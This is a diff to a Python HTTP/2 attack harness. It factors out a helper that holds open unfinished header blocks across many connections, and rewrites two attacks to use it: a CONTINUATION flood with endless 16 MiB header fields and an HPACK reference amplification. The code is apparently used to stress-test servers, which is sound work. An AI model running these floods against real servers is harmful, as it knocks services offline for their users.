@@ -850,6 +850,19 @@ def attack_big_interleaved(conns, streams):
     return run
 
 
+def hold_open_blocks(drain, cs, first, chunks):
+    """Opens a header block on stream 1 of every connection (HEADERS with `first`, no END_HEADERS),
+    sends it the `chunks` (CONTINUATION frames), all connections growing together, and holds."""
+    for c in cs:
+        c.send(h2.raw_frame(h2.TYPE_HEADERS, 0, 1, first))
+    for chunk in chunks:
+        for c in cs:
+            if not c.closed:
+                c.send(chunk)
+    time.sleep(0.5)  # no PING inside an open block: let the server read the rest
+    return hold(drain, cs)
+
+
 def attack_open_field(conns, size):
     """Per connection, a header block whose one literal field (a 16 MiB name, a value of the
     rest) never ends: HEADERS without END_HEADERS, then CONTINUATION frames, and no end."""
@@ -862,17 +875,8 @@ def attack_open_field(conns, size):
         body = b"n" * name_len + h2.hpack_int(value_len, 7, 0)
         body += b"v" * max(0, size - len(body) - len(head))
         field = head + body  # the value is never complete
-        for c in cs:
-            c.send(h2.raw_frame(h2.TYPE_HEADERS, 0, 1, field[:16384]))
         pieces = [h2.raw_frame(h2.TYPE_CONTINUATION, 0, 1, field[i:i + 16384]) for i in range(16384, len(field), 16384)]
-        batch = 64
-        for k in range(0, len(pieces), batch):  # all connections grow together
-            chunk = b"".join(pieces[k:k + batch])
-            for c in cs:
-                if not c.closed:
-                    c.send(chunk)
-        time.sleep(0.5)  # no PING inside an open block: let the server read the rest
-        answer = hold(drain, cs)
+        answer = hold_open_blocks(drain, cs, field[:16384], [b"".join(pieces[k:k + 64]) for k in range(0, len(pieces), 64)])
         return {"sent": sum(c.sent for c in cs),
                 "what": "%d conns × an unfinished %d MiB header field (HEADERS + endless CONTINUATION)" % (
                     conns, size // MIB), "answer": answer}
@@ -1304,15 +1308,7 @@ def attack_open_blocks_within_credit(conns):
         servers.raise_nofile(conns + 256)
         cs = [Attacker() for _ in range(conns)]
         drain = Drain(cs)
-        head = h2.literal_block(FIELDS) + credit_entry()
-        for c in cs:
-            c.send(h2.raw_frame(h2.TYPE_HEADERS, 0, 1, head))
-        for frame in credit_frames(1):  # all connections grow together
-            for c in cs:
-                if not c.closed:
-                    c.send(frame)
-        time.sleep(0.5)  # no PING inside an open block: let the server read the rest
-        answer = hold(drain, cs)
+        answer = hold_open_blocks(drain, cs, h2.literal_block(FIELDS) + credit_entry(), credit_frames(1))
         return {"sent": sum(c.sent for c in cs),
                 "what": "%d conns × an open header block of %d references to a 230-byte entry (%.1f MiB decoded each)" % (
                     conns, CREDIT_REFS, CREDIT_REFS * 230 / MIB), "answer": answer}
